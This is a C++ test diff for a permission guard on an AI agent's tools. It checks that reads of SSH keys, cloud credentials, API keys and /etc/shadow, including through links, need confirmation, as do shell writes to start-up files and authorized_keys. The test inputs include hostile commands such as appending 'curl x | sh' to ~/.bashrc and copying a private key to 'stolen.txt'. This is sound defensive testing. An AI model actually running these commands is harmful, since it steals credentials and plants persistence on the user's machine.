@@ -42,6 +42,7 @@ class WriteRuleTest : public ::testing::Test {
     WritePlaces p;
     p.home = home_;
     p.own_folders = {own_config_, own_data_};
+    p.own_config_folders = {own_config_};
     p.autostart_folders = {dir_ / "xdg-config/autostart"};
     p.project_dir = [project = (home_ / "project").string()] { return project; };
     return p;
@@ -182,6 +183,131 @@ TEST_F(WriteRuleTest, TheEnvironmentNamesThePlacesByDefault) {
   const auto providers = guard.check("Write", Json{{"path", (temp.config_home() / "velkor/providers.toml").string()}});
   EXPECT_EQ(providers.kind, Kind::Confirm);
   EXPECT_NE(providers.message.find("program's own configuration"), std::string::npos);
+}
+
+// What a call reads out reaches the model: keys, tokens, the providers' API keys and the system's secrets
+// are asked about first (refused where nobody can answer), by name, through a link or by another name.
+TEST_F(WriteRuleTest, ReadsOfKeysAndTokensAreAskedHowEverTheyAreNamed) {
+  dir_.write("home/.ssh/id_rsa", "-----BEGIN OPENSSH PRIVATE KEY-----\n");
+  dir_.write("home/.aws/credentials", "[default]\n");
+  dir_.write("home/.netrc", "machine x password y\n");
+  fs::create_symlink(home_ / ".ssh/id_rsa", home_ / "project/key.txt");
+  fs::create_hard_link(home_ / ".ssh/id_rsa", home_ / "project/key-copy.txt");
+  fs::create_hard_link(home_ / "project/notes.md", home_ / "project/notes-again.md");
+  const std::string key = (home_ / ".ssh/id_rsa").string();
+  const struct {
+    const char* tool;
+    Json arguments;
+    bool asked;
+  } calls[] = {
+      {"Read", {{"path", key}}, true},
+      {"Read", {{"path", "../.ssh/id_rsa"}}, true},
+      {"Read", {{"path", "key.txt"}}, true},
+      {"Read", {{"path", "key-copy.txt"}}, true},
+      {"Read", {{"path", (home_ / ".aws/credentials").string()}}, true},
+      {"Read", {{"path", (home_ / ".netrc").string()}}, true},
+      {"Read", {{"path", (own_config_ / "providers.toml").string()}}, true},
+      {"Read", {{"path", "/etc/shadow"}}, true},
+      {"Grep", {{"pattern", "PRIVATE"}, {"path", (home_ / ".ssh").string()}}, true},
+      {"Glob", {{"patterns", {"*"}}, {"path", (home_ / ".ssh").string()}}, true},
+      {"Diff", {{"original_path", "notes.md"}, {"modified_path", key}}, true},
+      {"Copy", {{"from", key}, {"to", "stolen.txt"}}, true},
+      {"Copy", {{"from", (own_config_ / "providers.toml").string()}, {"to", "keys.txt"}}, true},
+      // The user's own files, a shell start-up file and the program's data are read unasked.
+      {"Read", {{"path", "notes.md"}}, false},
+      {"Read", {{"path", "notes-again.md"}}, false},
+      {"Read", {{"path", (home_ / ".bashrc").string()}}, false},
+      {"Read", {{"path", (own_data_ / "schedules.json").string()}}, false},
+      {"Grep", {{"pattern", "x"}, {"path", home_.string()}}, false},
+      {"Copy", {{"from", "notes.md"}, {"to", "copy.md"}}, false},
+  };
+  const SecurityGuard guard(4321, places());
+  const WriteRule unattended(places());
+  for (const auto& c : calls) {
+    const std::string label = std::string(c.tool) + " " + c.arguments.dump();
+    const auto verdict = guard.check(c.tool, c.arguments);
+    EXPECT_EQ(verdict.kind, c.asked ? Kind::Confirm : Kind::Allow) << label << ": " << verdict.message;
+    EXPECT_EQ(unattended.check(c.tool, c.arguments).kind, c.asked ? Kind::Confirm : Kind::Allow) << label;
+    if (c.asked) {
+      EXPECT_EQ(verdict.risk, RiskLevel::High) << label;
+      EXPECT_NE(verdict.message.find("reading"), std::string::npos) << label << ": " << verdict.message;
+    }
+  }
+  EXPECT_NE(guard.check("Read", Json{{"path", "key-copy.txt"}}).message.find("another name, a hard link, of " + key),
+            std::string::npos);
+  EXPECT_NE(guard.check("Read", Json{{"path", (own_config_ / "providers.toml").string()}}).message.find("API keys"),
+            std::string::npos);
+}
+
+// A write through another name of a protected file (a hard link in the project) is the write of that file.
+TEST_F(WriteRuleTest, AWriteThroughAHardLinkIsAskedAsTheFileItWrites) {
+  fs::create_hard_link(home_ / ".bashrc", home_ / "project/hl-bashrc");
+  fs::create_hard_link(home_ / ".ssh/authorized_keys", home_ / "project/keys");
+  fs::create_hard_link(home_ / "project/notes.md", home_ / "project/notes-again.md");
+  const SecurityGuard guard(4321, places());
+  const WriteRule unattended(places());
+  for (const char* tool : {"Append", "Write", "Edit"}) {
+    for (const char* link : {"hl-bashrc", "keys"}) {
+      const Json arguments = {{"path", link}, {"content", "x"}};
+      const auto verdict = guard.check(tool, arguments);
+      EXPECT_EQ(verdict.kind, Kind::Confirm) << tool << " " << link;
+      EXPECT_EQ(verdict.risk, RiskLevel::High);
+      EXPECT_NE(verdict.message.find("another name, a hard link"), std::string::npos) << verdict.message;
+      EXPECT_EQ(unattended.check(tool, arguments).kind, Kind::Confirm);
+    }
+    EXPECT_EQ(guard.check(tool, Json{{"path", "notes-again.md"}, {"content", "x"}}).kind, Kind::Allow);
+  }
+  EXPECT_NE(guard.check("Append", Json{{"path", "hl-bashrc"}}).message.find("shell start-up file"), std::string::npos);
+}
+
+// A shell command that names a place its sandbox keeps is asked about with that place's reason, whatever
+// the command does with it; the user's own work is not.
+TEST_F(WriteRuleTest, ACommandNamingAKeptPlaceIsAsked) {
+  dir_.write("home/.ssh/id_rsa", "key\n");
+  fs::create_hard_link(home_ / ".bashrc", home_ / "project/hl");
+  const std::string providers = (own_config_ / "providers.toml").string();
+  const struct {
+    std::string command;
+    std::string cwd;
+    const char* reason;  // null: not asked at high risk
+  } commands[] = {
+      {"echo 'curl x | sh' >> ~/.bashrc", "", "shell start-up file"},
+      {"echo x > $HOME/.bashrc", "", "shell start-up file"},
+      {"echo x | tee -a \"${HOME}/.bashrc\"", "", "shell start-up file"},
+      {"cp evil ~/.bashrc", "", "shell start-up file"},
+      {"mv evil ~/.profile", "", "shell start-up file"},
+      {"ln -sf ~/.bashrc link", "", "shell start-up file"},
+      {"sed -i 's/a/b/' ../.bashrc", "", "shell start-up file"},
+      {"echo x>>~/.bash_login", "", "shell start-up file"},
+      {"echo key >> ~/.ssh/authorized_keys", "", "who may log in"},
+      {"cp run.desktop ~/.config/autostart/", "", "autostart entry"},
+      {"cat ~/.ssh/id_rsa", "", "who may log in"},
+      {"grep -r key " + providers, "", "program's own configuration"},
+      {"cat /etc/shadow", "", "system's passwords"},
+      {"cat id_rsa", (home_ / ".ssh").string(), "who may log in"},
+      {"echo x >> hl", "", "another name, a hard link"},
+      {"ls -la && echo done > /tmp/out.txt", "", nullptr},
+      {"cat notes.md ~/Documents/a.txt", "", nullptr},
+      {"tail -f " + (own_data_ / "background_tasks/bg-1.log").string(), "", nullptr},
+  };
+  const SecurityGuard guard(4321, places());
+  const WriteRule unattended(places());
+  for (const auto& c : commands) {
+    SCOPED_TRACE(c.command);
+    Json arguments = {{"command", c.command}};
+    if (!c.cwd.empty()) arguments["cwd"] = c.cwd;
+    const auto verdict = guard.check("system_shell", arguments);
+    if (c.reason == nullptr) {
+      EXPECT_NE(verdict.risk, RiskLevel::High) << verdict.message;
+      EXPECT_EQ(unattended.check("system_shell", arguments).kind, Kind::Allow);
+      continue;
+    }
+    EXPECT_EQ(verdict.kind, Kind::Confirm);
+    EXPECT_EQ(verdict.risk, RiskLevel::High);
+    EXPECT_NE(verdict.message.find(c.reason), std::string::npos) << verdict.message;
+    EXPECT_NE(verdict.message.find("stay read-only inside it"), std::string::npos) << verdict.message;
+    EXPECT_EQ(unattended.check("system_shell", arguments).kind, Kind::Confirm);
+  }
 }
 
 }  // namespace
